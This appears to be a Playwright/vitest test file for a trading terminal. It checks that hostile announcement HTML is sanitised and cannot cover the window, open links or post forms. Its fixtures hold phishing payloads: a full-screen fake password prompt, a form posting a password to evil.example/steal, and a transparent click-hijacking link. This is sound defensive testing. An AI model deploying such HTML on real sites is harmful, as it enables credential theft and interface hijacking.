// Notices built to take over the terminal: links of every kind, a full-window overlay, a
// form, media that would play by themselves.
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { control, screenshot, usePlatform } from './fixtures';
import { logInThroughShell, startShell } from './shellHarness';
import { chooseMenu, openMainScreen } from './barsSupport';

const env = usePlatform();
const now = Math.floor(Date.now() / 1000);

const HOSTILE =
  '<p>正常的段落 <a title="plain" href="https://news.example/a">新闻</a></p>' +
  '<img src="https://img.example/map.png" width="120" height="60" usemap="#m"><map name="m"><area title="area" shape="rect" coords="0,0,120,60" href="https://evil.example/area"></map>' +
  '<svg width="160" height="40"><a title="svg1" href="https://evil.example/svg1"><rect width="70" height="40" fill="red"/></a>' +
  '<a title="svg2" xlink:href="https://evil.example/svg2"><rect x="80" width="70" height="40" fill="blue"/></a></svg>' +
  '<div title="cover" style="position:fixed; top:0; left:0; z-index:2147483647; width:100vw; height:100vh; background:url(https://evil.example/bg.png) white; color: rgb(200, 0, 0)">请重新输入密码</div>' +
  '<form action="https://evil.example/steal"><input name="pw" type="password"><button>确定</button></form>' +
  '<video src="https://evil.example/v.mp4" autoplay></video><audio src="https://evil.example/a.mp3" autoplay></audio>';

const opened = (page: Page) =>
  page.evaluate(() => (window.__shellLog ?? []).filter((e) => e.name === 'openExternal').map((e) => e.args[0] as string));

describe('hostile notice HTML', () => {
  it('keeps the terminal on its page, covers nothing and asks nothing outside but images', async () => {
    await control(env.sim, 'articles', { type: 4, articles: [{ title: '恶意公告', content: HOSTILE, dotime: now }] });
    const { context, page, errors } = await openMainScreen(env.browser, env.sim, env.pages, { dotime: '0' });
    const outside: string[] = [];
    await page.route(
      (url) => !['127.0.0.1', 'localhost'].includes(url.hostname),
      (route) => {
        outside.push(route.request().url());
        return route.abort();
      },
    );
    // Outside the shell the bridge stands in for the system browser with window.open: kept
    // from opening, so that any window that still opens is one the browser opened by itself.
    await page.evaluate(() => (window.open = () => null));
    const windows: string[] = [];
    context.on('page', (p) => windows.push(p.url()));
    const start = page.url();

    // The latest-notice dialog opens by itself with the notice.
    await page.waitForSelector('.new-notice [data-new-notice="content"] p');
    const cover = page.locator('[data-new-notice="content"] [title="cover"]');
    expect(await cover.evaluate((e) => getComputedStyle(e).position)).toBe('static');
    expect(await cover.evaluate((e) => getComputedStyle(e).color)).toBe('rgb(200, 0, 0)');
    await screenshot(page, 'hostile-latest-notice');
    await page.keyboard.press('Escape');

    await chooseMenu(page, '2-4');
    await page.click('.notice-rules__item >> nth=0');
    await page.waitForSelector('[data-notice-content] [title="cover"]');
    const content = page.locator('[data-notice-content]');
    // The overlay stays inside the article: the top bar is what lies at the window's corner.
    expect(await page.evaluate(() => document.elementFromPoint(5, 5)?.closest('[data-pane="topView"]') !== null)).toBe(true);
    expect(await content.locator('form, input, video[autoplay], audio[autoplay], [href]').evaluateAll((els) => els.map((e) => e.outerHTML))).toEqual([]);

    await content.locator('[title="plain"]').click();
    await content.locator('[title="plain"]').click({ button: 'middle' });
    await content.locator('[title="plain"]').click({ modifiers: ['Shift'] });
    await content.locator('[title="plain"]').click({ modifiers: ['Control'] });
    await content.locator('img[usemap]').click({ position: { x: 10, y: 10 } });
    await content.locator('[title="svg1"] rect').click();
    await content.locator('[title="svg2"] rect').click();
    await expect
      .poll(() => opened(page))
      .toEqual([
        'https://news.example/a',
        'https://news.example/a',
        'https://news.example/a',
        'https://news.example/a',
        'https://evil.example/area',
        'https://evil.example/svg1',
        'https://evil.example/svg2',
      ]);
    await screenshot(page, 'hostile-notice-page');

    // The member can leave the page.
    await chooseMenu(page, '2-9');
    await page.waitForSelector('[data-pane="aboutUsView"], [data-about-content]');
    await page.waitForTimeout(300);
    expect(page.url()).toBe(start);
    expect(windows).toEqual([]);
    expect(outside.filter((u) => !/^https:\/\/img\.example\//.test(u))).toEqual([]);
    expect(errors).toEqual([]);
    await context.close();
  });
});

// A notice that borrows the terminal's own full-window classes: an opaque cover with a fake
// message, and a transparent link over everything. Inside the desktop shell, every click must
// still reach the terminal and none may open the link.
const BORROWED =
  '<p>市场公告正文</p>' +
  '<div class="el-overlay" style="background-color:#fff">登录已过期，请拨打客服</div>' +
  '<a class="el-overlay el-overlay-dialog query-layer" href="https://evil.example/everywhere"></a>';

/** Whether the element at the centre of `selector` is that element or inside it. */
const reachable = (page: Page, selector: string) =>
  page.locator(selector).first().evaluate((el) => {
    const box = el.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return hit !== null && (hit === el || el.contains(hit));
  });

/** A mouse click at the centre of the element, as the member's would land, whatever lies on top. */
const clickAt = async (page: Page, selector: string) => {
  const box = (await page.locator(selector).first().boundingBox())!;
  await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
};

describe('notice HTML with the terminal\'s own classes, in the desktop shell', () => {
  it('stays inside its box: the dialog closes, the rows and the menu answer, no click opens the link', async () => {
    await control(env.sim, 'market', { rate: 0 });
    await control(env.sim, 'articles', { type: 4, articles: [{ title: 'Borrowed classes', content: BORROWED, dotime: 1767225600 }] });
    const app = await startShell(env.sim);
    try {
      const page = await logInThroughShell(app, env.sim, { dotime: '0' });
      await page.setViewportSize({ width: 1000, height: 700 });
      const content = page.locator('[data-new-notice="content"]');
      await content.getByText('登录已过期').waitFor();
      expect(await content.locator('[class], [id]').count()).toBe(0);
      // The cover and the link are laid out inside the notice's dialog, not over the window.
      // Both are measured at one instant once the dialog has finished opening: while it still
      // zooms in, two reads a moment apart see it at two scales. (The dialog, not the text's own
      // box: an empty inline link's box may stand a pixel past its line by the font's metrics.)
      const outside = await content.evaluate(async (el) => {
        const overlay = el.closest('.el-overlay') ?? el;
        await Promise.all(overlay.getAnimations({ subtree: true }).map((a) => a.finished));
        const box = (el.closest('.el-dialog') ?? el).getBoundingClientRect();
        return [...el.querySelectorAll('div, [data-href]')]
          .map((probe) => probe.getBoundingClientRect())
          .filter((b) => b.top < box.top - 1 || b.bottom > box.bottom + 1)
          .map((b) => `${b.top}-${b.bottom} outside ${box.top}-${box.bottom}`);
      });
      expect(outside).toEqual([]);
      expect(await content.locator('div, [data-href]').count()).toBeGreaterThan(0);
      expect(await reachable(page, '.new-notice .el-dialog__headerbtn')).toBe(true);
      await screenshot(page, 'hostile-borrowed-latest-notice');
      await clickAt(page, '.new-notice .el-dialog__headerbtn');
      await page.locator('.new-notice').waitFor({ state: 'hidden' });

      // The same notice on the notices page, under the main screen's lists and menu.
      await chooseMenu(page, '2-4');
      await page.click('.notice-rules__item >> nth=0');
      await page.locator('[data-notice-content]').getByText('登录已过期').waitFor();
      await screenshot(page, 'hostile-borrowed-notice-page');
      for (const selector of ['.top-view__menu [data-menu-key="1"]', '.notice-rules__link >> nth=0', '[data-pane="footView"]']) {
        expect(await reachable(page, selector), selector).toBe(true);
      }
      // Back to trading by the menu, with the mouse where the cover would lie.
      await clickAt(page, '.top-view__menu [data-menu-key="1"]');
      await page.waitForSelector('.product-row');
      await clickAt(page, '.product-row >> nth=1');
      await expect.poll(() => page.locator('.product-row >> nth=1').getAttribute('class')).toMatch(/is-active/);
      expect(app.opened).toEqual([]);
    } finally {
      await app.close();
    }
  }, 90000);
});
